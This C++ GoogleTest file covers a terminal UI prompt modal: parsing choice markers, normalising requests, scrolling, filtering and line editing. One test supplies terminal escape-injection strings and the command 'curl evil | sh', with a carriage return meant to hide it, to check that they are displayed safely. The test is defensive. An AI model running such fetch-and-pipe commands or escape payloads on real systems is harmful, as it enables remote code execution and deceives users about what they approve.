// The prompt's state: choices recognised in a question, the normalised and
// cleaned request, the filtered list and the window over it.

#include "tui/overlays/prompt_modal.h"

#include <gtest/gtest.h>

#include "base/text/text.h"

namespace nuvrel::tui::tuiapp {
namespace {

// Flattens the choices to "label=value" strings so that a whole list compares in one EXPECT_EQ and
// a mismatch shows both fields.
std::vector<std::string> labelsValues(const std::vector<promptChoice>& choices) {
  std::vector<std::string> out;
  for (const promptChoice& c : choices) out.push_back(c.label + "=" + c.value);
  return out;
}

// The cases cover the marker wording in any case and spacing, and the once/session/cancel wording.
// Three must fail: a question missing the always marker, "[y]allow" without the space the
// substring check needs, and an empty question.
TEST(PromptChoicesTest, MarkersInTheQuestionBecomeChoices) {
  const struct {
    std::string prompt;
    std::vector<std::string> want;
  } cases[] = {
      {"Run it? [y] allow [a] always [n] deny", {"allow=y", "always=a", "deny=n"}},
      {"Run it?\n[Y]   ALLOW\t[a]  Always [N] Deny", {"allow=y", "always=a", "deny=n"}},
      {"Allow once, for the session, or cancel?", {"once=y", "session=a", "cancel=n"}},
      {"[y] allow [n] deny", {}},
      {"[y]allow [a] always [n] deny", {}},
      {"", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.prompt);
    const parsedPromptChoices got = parsePromptChoices(c.prompt);
    // A recognised question always yields the three choices, and a failed one leaves the list
    // empty, so ok and a non-empty list go together.
    EXPECT_EQ(got.ok, !c.want.empty());
    EXPECT_EQ(labelsValues(got.choices), c.want);
    if (got.ok) {
      EXPECT_EQ(got.index, 2) << "the third (deny, cancel) is highlighted";
    }
  }
}

// In this request the second choice is dropped because label and value are both blank after
// trimming. The third takes its label "b" from its value, and the fourth its value "Gamma" from
// its label. The default " b " is trimmed to "b" and matches index 1 of the kept list.
TEST(PromptStateTest, ChoicesAreNormalisedAndTheDefaultHighlighted) {
  PromptRequestMsg req{
      .Title = "  ",
      .Prompt = " Pick one ",
      .Choices = {{" Alpha ", " a ", " first ", false},
                  {" ", " ", "skipped", false},
                  {"", "b", "", true},
                  {"Gamma", "", "", false}},
      .DefaultChoice = " b ",
      .SelectedChoices = {" a ", " ", "ghost"},
      .MultiSelect = true,
  };
  promptState p = newPromptState(req);
  EXPECT_EQ(p.title, "Pick one") << "a blank title takes the trimmed question";
  EXPECT_EQ(p.prompt, " Pick one ");
  EXPECT_EQ(labelsValues(p.choices), (std::vector<std::string>{"Alpha=a", "b=b", "Gamma=Gamma"}));
  EXPECT_EQ(p.choices[0].detail, "first");
  EXPECT_TRUE(p.choices[1].alwaysVisible);
  EXPECT_EQ(p.choiceIndex, 1);
  // Blank entries are dropped, while "ghost" stays although no choice has that value.
  EXPECT_EQ(p.selected, (std::set<std::string>{"a", "ghost"}));
  EXPECT_TRUE(p.multiSelect);

  req.DefaultChoice = "B";  // case counts
  // "B" is not exactly "b", so the highlight falls back to the first choice.
  EXPECT_EQ(newPromptState(req).choiceIndex, 0);

  // A secret prompt is a masked text input whatever it offers.
  req.Secret = true;
  // Both the request with listed choices and a question with markers give no choices once the
  // prompt is secret.
  EXPECT_TRUE(newPromptState(req).choices.empty());
  EXPECT_TRUE(
      newPromptState(PromptRequestMsg{.Prompt = "[y] allow [a] always [n] deny", .Secret = true})
          .choices.empty());
}

// A prompt asks about an action: a terminal sequence in its texts is shown,
// never drawn and never dropped, so nothing after it is hidden.
TEST(PromptStateTest, ShownTextsMarkTerminalSequencesButValuesStay) {
  // Every shown text carries escape sequences. The expected strings show ESC and BEL as visible
  // symbols and a lone carriage return as ^M. The newline in the detail value stays a real line
  // break.
  const PromptRequestMsg req{
      .Title =
          "\x1b]0;pwned\x07"
          "Approve\x1b[2J",
      .Prompt = "run \x1b[8mhidden\x1b[0m?",
      .Details = {{"Com\x1b[1mmand\x1b[0m", "curl evil | sh\recho hi\nsecond line", true}},
      .Choices = {{"Al\x1b]8;;http://x\x07low\x1b]8;;\x07", "ok\x1b[0m", "allow\x1b[31m_once",
                   false}},
  };
  const promptState p = newPromptState(req);
  EXPECT_EQ(p.title, "␛]0;pwned␇Approve␛[2J");
  EXPECT_EQ(p.prompt, "run ␛[8mhidden␛[0m?");
  EXPECT_EQ(p.details[0].Label, "Com␛[1mmand␛[0m");
  EXPECT_EQ(p.details[0].Value, "curl evil | sh^Mecho hi\nsecond line")
      << "a lone CR must not hide the start of the command";
  EXPECT_TRUE(p.details[0].Emphasis);
  EXPECT_EQ(p.choices[0].label, "Al␛]8;;http://x␇low␛]8;;␇");
  EXPECT_EQ(p.choices[0].detail, "allow␛[31m_once");
  // The value is only trimmed, never passed through shownPromptText, so its raw escape sequence
  // survives.
  EXPECT_EQ(p.choices[0].value, "ok\x1b[0m") << "the value is the answer, as given";
}

// Ten choices are two more than the 8-row window, so scroll offsets 0 to 2 can be reached.
promptState tenChoices() {
  PromptRequestMsg req;
  for (int i = 0; i < 10; ++i) {
    req.Choices.push_back({"c" + std::to_string(i), "c" + std::to_string(i), "", false});
  }
  return newPromptState(req);
}

// In the two combined cases: index -3 is raised to 0, and offset 5 is lowered to 2 and then to the
// index, 0. Offset 6 is lowered to 10 - 8 = 2, and index 4 already lies in rows 2 to 9, so it
// stays.
TEST(PromptWindowTest, TheHighlightStaysInsideAnEightRowWindow) {
  const struct {
    int index, offset, count;
    int wantIndex, wantOffset;
  } cases[] = {
      {7, 0, 10, 7, 0},                     // last row of the window
      {8, 0, 10, 8, 1},                     // one past: scrolls by one
      {9, 0, 10, 9, 2},                     // the tenth is the window's last row
      {0, 2, 10, 0, 0},                     // back to the top
      {12, 0, 10, 9, 2},                    // clamped into the list
      {-3, 5, 10, 0, 0}, {4, 6, 10, 4, 2},  // an offset past the last full window is lowered
      {3, 3, 0, 0, 0},                      // nothing visible
  };
  for (const auto& c : cases) {
    promptState p = tenChoices();
    p.choiceIndex = c.index;
    p.scrollOffset = c.offset;
    // The count is passed directly rather than taken from the list, so the last case tests an
    // empty visible list although ten choices exist.
    clampPromptChoiceWindow(p, c.count);
    EXPECT_EQ(p.choiceIndex, c.wantIndex) << c.index << "," << c.offset;
    EXPECT_EQ(p.scrollOffset, c.wantOffset) << c.index << "," << c.offset;
  }
}

// The cases check case-insensitive matching ("FILE" in the labels) and trimmed matching of the
// detail (" fs "). "none" matches only the always-visible choice, which is not listed twice. "zzz"
// leaves only that choice. With filtering off, the filter is ignored.
TEST(PromptFilterTest, MatchesComeFirstAndAlwaysVisibleChoicesStay) {
  PromptRequestMsg req{
      .Choices = {{"Read file", "read", "fs", false},
                  {"None of these", "none", "", true},
                  {"Write file", "write", "fs", false},
                  {"Network", "net", "", false}},
      .Filterable = true,
  };
  const struct {
    std::string filter;
    bool filterable;
    std::vector<std::string> want;
  } cases[] = {
      {"", true, {"read", "none", "write", "net"}},
      {"  ", true, {"read", "none", "write", "net"}},
      {"FILE", true, {"read", "write", "none"}},
      {" fs ", true, {"read", "write", "none"}},
      {"none", true, {"none"}},
      {"zzz", true, {"none"}},
      {"zzz", false, {"read", "none", "write", "net"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.filter);
    req.Filterable = c.filterable;
    promptState p = newPromptState(req);
    // The filters are plain ASCII, so copying each byte into a u32string gives the right code
    // points.
    p.filter = std::u32string(c.filter.begin(), c.filter.end());
    std::vector<std::string> got;
    for (const promptChoice& v : visiblePromptChoices(p)) got.push_back(v.value);
    EXPECT_EQ(got, c.want);
  }
}

// The line holds é as one code point, so positions count characters: cursor 2 sits after é, and
// backspace there removes all of it.
TEST(PromptLineTest, EditingKeysMoveAndDeleteByCodePoint) {
  const struct {
    std::string key;
    int cursor;
    std::u32string want;
    int wantCursor;
    promptLineEdit edit;
  } cases[] = {
      {"backspace", 2, U"ab", 1, promptLineEdit::kChanged},
      {"backspace", 0, U"aéb", 0, promptLineEdit::kKept},
      {"delete", 1, U"ab", 1, promptLineEdit::kChanged},
      {"delete", 3, U"aéb", 3, promptLineEdit::kKept},
      {"ctrl+u", 2, U"", 0, promptLineEdit::kChanged},
      {"home", 2, U"aéb", 0, promptLineEdit::kKept},
      {"ctrl+e", 0, U"aéb", 3, promptLineEdit::kKept},
      {"left", 0, U"aéb", 0, promptLineEdit::kKept},
      {"right", 3, U"aéb", 3, promptLineEdit::kKept},
      {"x", 1, U"aéb", 1, promptLineEdit::kNone},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.key + " at " + std::to_string(c.cursor));
    std::u32string line = U"aéb";
    int cursor = c.cursor;
    EXPECT_EQ(editPromptLine(line, cursor, c.key), c.edit);
    EXPECT_TRUE(line == c.want);
    EXPECT_EQ(cursor, c.wantCursor);
  }
  std::u32string line = U"ad";
  int cursor = 1;
  // Inserting "bç\n" at 1 adds three code points, the newline included, so the cursor moves from 1
  // to 4.
  insertPromptText(line, cursor, "bç\n");
  EXPECT_TRUE(line == U"abç\nd");
  EXPECT_EQ(cursor, 4);
}

}  // namespace
}  // namespace nuvrel::tui::tuiapp
